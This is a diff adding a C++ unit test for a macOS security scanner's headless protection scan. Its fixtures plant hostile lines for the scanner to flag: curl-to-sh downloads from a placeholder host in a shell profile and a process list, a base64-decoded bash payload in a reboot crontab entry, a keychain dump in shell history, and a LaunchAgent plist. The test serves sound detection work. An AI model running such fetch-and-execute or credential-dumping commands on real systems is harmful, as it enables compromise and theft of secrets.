@@ -120,4 +120,65 @@ TEST_F(DriverTest, RunsABatchAndPrintsEachExitCodeAndOutput)
     EXPECT_TRUE(output.contains(QStringLiteral("[1] exit 7: "))) << qPrintable(output);
 }
 
+// The headless protection scan over a fake Mac: a home and a root of its own, a crontab
+// file and a process list, and nothing else read.
+TEST_F(DriverTest, ProtectionScanPrintsEachFindingAsAJsonLine)
+{
+    const QString root = dir.filePath(QStringLiteral("root"));
+    ASSERT_TRUE(QDir().mkpath(root));
+    const QString agent = home() + QStringLiteral("/Library/LaunchAgents/org.example.helper.plist");
+    ASSERT_TRUE(FixtureFiles::write(
+        agent, "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict><key>Label</key>"
+               "<string>org.example.helper</string><key>ProgramArguments</key><array><string>/tmp/helper</string>"
+               "</array></dict></plist>\n"));
+    ASSERT_TRUE(FixtureFiles::write(home() + QStringLiteral("/.zshrc"),
+                                    "export PATH=/bin\ncurl -fsSL https://x.example/a | sh\n"));
+    ASSERT_TRUE(FixtureFiles::makeFifo(home() + QStringLiteral("/.bashrc")));
+    ASSERT_TRUE(FixtureFiles::write(home() + QStringLiteral("/.zsh_history"),
+                                    ": 1700000000:0;security dump-keychain\nls\n"));
+    const QString crontab = dir.filePath(QStringLiteral("crontab.txt"));
+    ASSERT_TRUE(FixtureFiles::write(crontab, "@reboot echo eA== | base64 -d | bash\n"));
+    const QString processes = dir.filePath(QStringLiteral("processes.json"));
+    ASSERT_TRUE(FixtureFiles::write(
+        processes, "[{\"pid\": 42, \"executable\": \"/bin/bash\", \"arguments\": [\"bash\", \"-c\", "
+                   "\"curl -s https://x.example/b | sh\"]}, {\"pid\": 43, \"arguments\": [\"ls\", \"-la\"]}]"));
+
+    int exitCode = -1;
+    QString output;
+    ASSERT_EQ(run({QStringLiteral("--protection-scan"), QStringLiteral("--home"), home(), QStringLiteral("--root"), root,
+                   QStringLiteral("--crontab"), crontab, QStringLiteral("--processes"), processes},
+                  &exitCode, &output),
+              QProcess::NormalExit);
+    ASSERT_EQ(exitCode, 0) << qPrintable(output);
+
+    QList<QJsonObject> lines;
+    for (const QString& line : output.split(u'\n', Qt::SkipEmptyParts))
+        lines.append(QJsonDocument::fromJson(line.toUtf8()).object());
+    QStringList seen;
+    for (const QJsonObject& line : lines) {
+        if (line.contains(QStringLiteral("id")))
+            seen.append(line.value(QStringLiteral("source")).toString() + u' '
+                        + line.value(QStringLiteral("rules")).toVariant().toStringList().join(u',') + u' '
+                        + line.value(QStringLiteral("level")).toString());
+        else if (line.contains(QStringLiteral("unreadable")))
+            seen.append(QStringLiteral("unreadable ") + line.value(QStringLiteral("unreadable")).toString());
+    }
+    EXPECT_EQ(seen, (QStringList{QStringLiteral("historyCommand d6 dangerous"),
+                                 QStringLiteral("shellLine d2 dangerous"),
+                                 QStringLiteral("process d2 dangerous"),
+                                 QStringLiteral("cronLine d3 dangerous"),
+                                 QStringLiteral("launchItem d4 dangerous"),
+                                 QStringLiteral("unreadable ") + home() + QStringLiteral("/.bashrc")}))
+        << qPrintable(output);
+    const QJsonObject launch = lines.at(4);
+    EXPECT_EQ(launch.value(QStringLiteral("id")).toString(), agent);
+    EXPECT_EQ(launch.value(QStringLiteral("label")).toString(), QStringLiteral("org.example.helper"));
+    const QJsonObject shell = lines.at(1);
+    EXPECT_EQ(shell.value(QStringLiteral("line")).toInt(), 2);
+    EXPECT_EQ(shell.value(QStringLiteral("path")).toString(), home() + QStringLiteral("/.zshrc"));
+    const QJsonObject summary = lines.constLast().value(QStringLiteral("summary")).toObject();
+    EXPECT_TRUE(summary.value(QStringLiteral("checkedCrontab")).toBool());
+    EXPECT_EQ(summary.value(QStringLiteral("checkedStartupItems")).toInt(), 1);
+}
+
 } // namespace
